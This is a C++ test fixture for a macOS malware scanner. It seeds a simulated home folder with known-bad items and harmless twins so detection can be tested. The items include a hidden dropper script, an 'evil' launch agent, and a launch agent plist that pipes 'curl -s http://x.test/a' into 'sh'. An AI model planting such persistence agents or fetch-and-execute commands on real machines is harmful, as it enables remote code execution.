#pragma once
// A Mac-shaped home for the malware scan: the collectors' fixture (rules, XProtect data, the
// stand-in YARA evaluator) with sources that read only the tree, a clock that moves only when the
// scan pauses, and the known-bad items of a compromised home or their harmless twins.

#include <sys/stat.h>

#include <algorithm>
#include <string>
#include <vector>

#include "model/CodeSignature.h"
#include "modules/applications/AppInventory.h"
#include "modules/protection/collectors/tests/CollectorsFixture.h"
#include "modules/protection/engine/ThreatRuleSet.h"
#include "modules/protection/module/MalwareScanner.h"

namespace sorvanto::protection_fixture {

// A clock that stands still until the scan pauses; every pause is recorded and moves it on.
struct PacingClock {
    std::shared_ptr<concurrency::ManualClock> clock = std::make_shared<concurrency::ManualClock>();
    std::shared_ptr<std::vector<std::chrono::nanoseconds>> pauses =
        std::make_shared<std::vector<std::chrono::nanoseconds>>();
    // When set, a pause of the stage length ends as a cancellation would.
    std::shared_ptr<bool> cancelStagePause = std::make_shared<bool>(false);
};

class ProtectionTest : public collectors_fixture::CollectorsTest {
protected:
    void SetUp() override {
        CollectorsTest::SetUp();
        mac.folder(mac.system("/Users/Shared"));
        mac.folder(mac.system("/Applications"));
        mac.folder(mac.inHome("Library/LaunchAgents"));
        mac.folder(mac.inHome("Downloads"));
        options.home = mac.home();
    }

    // The rules of the collectors' fixture with one exact fingerprint added.
    std::string rulesWithHash(const std::string& path) const {
        std::string rules = collectors_fixture::kRules;
        const auto digest = CodeSignature::fileDigest(path);
        struct stat st {};
        if (digest && ::stat(path.c_str(), &st) == 0) {
            rules.insert(rules.rfind('}'), R"(,"hashes":[{"name":"Blocked Dropper","kind":"trojan","sha256":")" +
                                               *digest + R"(","size":)" + std::to_string(st.st_size) + "}]");
        }
        return rules;
    }

    // Sources that read only the tree; the engine is made with `rules`.
    MalwareScanner::Sources sources(const std::string& rules) {
        MalwareScanner::Sources made = MalwareScanner::Sources::live();
        auto xprotectFolder = xprotect.resources();
        made.engine = [rules, xprotectFolder](const ScanContext& context) {
            return ThreatEngine{*ThreatRuleSet::parse(rules), XProtectData::load(xprotectFolder), context.depth,
                                context.home, true};
        };
        made.processes = [this] {
            ++processLists;
            return processes;
        };
        made.crontab = [this] { return crontab; };
        made.profiles = [this] {
            ++profileReads;
            return std::vector<ThreatProfiles::Profile>{};
        };
        made.hasFullDiskAccess = [this] { return fullDiskAccess; };
        made.inventory = [this](const std::string&) { return inventory; };
        made.receipts = [this] {
            ++relatedReads;
            return PackageReceiptSnapshot{};
        };
        made.startup = [] { return std::optional<BackgroundItemInventory::Snapshot>{}; };
        made.extensions = [] { return AppExtensionInventory::Snapshot{}; };
        made.clock = pacing.clock;
        auto pauses = pacing.pauses;
        auto clock = pacing.clock;
        auto cancel = pacing.cancelStagePause;
        made.pause = [pauses, clock, cancel](std::chrono::nanoseconds duration) {
            pauses->push_back(duration);
            if (*cancel && duration > std::chrono::milliseconds(100)) return false;
            clock->advance(duration);
            return true;
        };
        return made;
    }

    MalwareScanner scanner(const std::string& rules, std::optional<ScanDepth> depth = ScanDepth::deep,
                           std::chrono::nanoseconds stage = {}, std::chrono::nanoseconds item = {}) {
        return MalwareScanner(sources(rules), depth, stage, item);
    }

    ScanContext context(ScanDepth depth = ScanDepth::balanced) const {
        ScanContext made;
        made.home = mac.home();
        made.depth = depth;
        return made;
    }

    std::vector<CleanCategory> run(const MalwareScanner& malware, const ScanContext& scanContext) {
        reports.clear();
        return malware.scan(scanContext, [this](const ProgressUpdate& update) { reports.push_back(update); });
    }

    std::vector<double> fractions() const {
        std::vector<double> values;
        for (const auto& report : reports) values.push_back(report.fraction.value_or(-1));
        return values;
    }

    // ---- The compromised home and its twin ----

    struct KnownBad {
        std::string blocked;  // hidden program in /Users/Shared with a blocked fingerprint
        std::string agent;    // launch agent of a family, by label and by program path
        std::string agentProgram;
        std::string yara;       // hidden program whose contents the rule files match
        std::string fetcher;    // launch agent piping a download into a shell
        std::string extension;  // Chromium extension of a family
    };

    // Seeds the home; with `clean` the same paths hold harmless content.
    KnownBad seed(bool clean) {
        KnownBad bad;
        const std::string shared = mac.system("/Users/Shared");
        bad.blocked = clean ? mac.file(shared + "/.cache-index", "index\n", 0644)
                            : mac.file(shared + "/.cache-index", "#!/bin/sh\n# dropper 42\n", 0755);
        bad.agentProgram = clean ? plain(mac.inHome("Library/Application Support/Setup/agent"))
                                 : plain(mac.inHome("Library/Application Support/EvilSetup/agent"));
        bad.agent = launchPlist(
            mac.inHome(clean ? "Library/LaunchAgents/com.fine.agent.plist"
                             : "Library/LaunchAgents/com.evil.agent.plist"),
            std::string("<key>Label</key><string>") + (clean ? "com.fine.agent" : "com.evil.agent") +
                "</string><key>Program</key><string>" + (clean ? "/usr/bin/true" : bad.agentProgram) + "</string>");
        bad.yara = clean ? mac.file(mac.inHome("Library/Application Support/.sync"), "settings\n", 0644)
                         : marked(mac.inHome("Library/Application Support/.sync"));
        bad.fetcher = launchPlist(
            mac.inHome("Library/LaunchAgents/com.fetch.update.plist"),
            std::string("<key>Label</key><string>com.fetch.update</string>"
                        "<key>ProgramArguments</key><array><string>/usr/bin/curl</string><string>-s</string>"
                        "<string>http://x.test/a</string>") +
                (clean ? "" : "<string>|</string><string>sh</string>") + "</array>");
        const std::string id = clean ? "bbbbccccddddeeeeffffgggghhhhiiii" : "aaaabbbbccccddddeeeeffffgggghhhh";
        const std::string profile = mac.inHome(".config/google-chrome/Default");
        mac.file(profile + "/Extensions/" + id + "/1.0_0/manifest.json",
                 R"({"name":"Coupon Helper","version":"1.0","manifest_version":3})");
        mac.file(profile + "/Preferences", "{}");
        bad.extension = profile + "/Extensions/" + id;
        return bad;
    }

    PerformOptions options;
    PacingClock pacing;
    std::vector<ThreatProcesses::Process> processes;
    std::optional<std::string> crontab;
    bool fullDiskAccess = true;
    std::vector<InstalledApp> inventory;
    int processLists = 0;
    int profileReads = 0;
    int relatedReads = 0;
    std::vector<ProgressUpdate> reports;
};

inline const CleanGroup* groupOf(const std::vector<CleanCategory>& result, const std::string& id) {
    if (result.empty()) return nullptr;
    for (const auto& group : result.front().groups) {
        if (group.id == id) return &group;
    }
    return nullptr;
}

inline std::vector<CleanItem> allItems(const std::vector<CleanCategory>& result) {
    return result.empty() ? std::vector<CleanItem>{} : result.front().allItems();
}

inline const CleanItem* itemWithPath(const std::vector<CleanCategory>& result, const std::string& path) {
    static thread_local std::vector<CleanItem> items;
    items = allItems(result);
    const auto found = std::find_if(items.begin(), items.end(), [&](const CleanItem& item) {
        return std::find(item.paths.begin(), item.paths.end(), path) != item.paths.end();
    });
    return found == items.end() ? nullptr : &*found;
}

}  // namespace sorvanto::protection_fixture
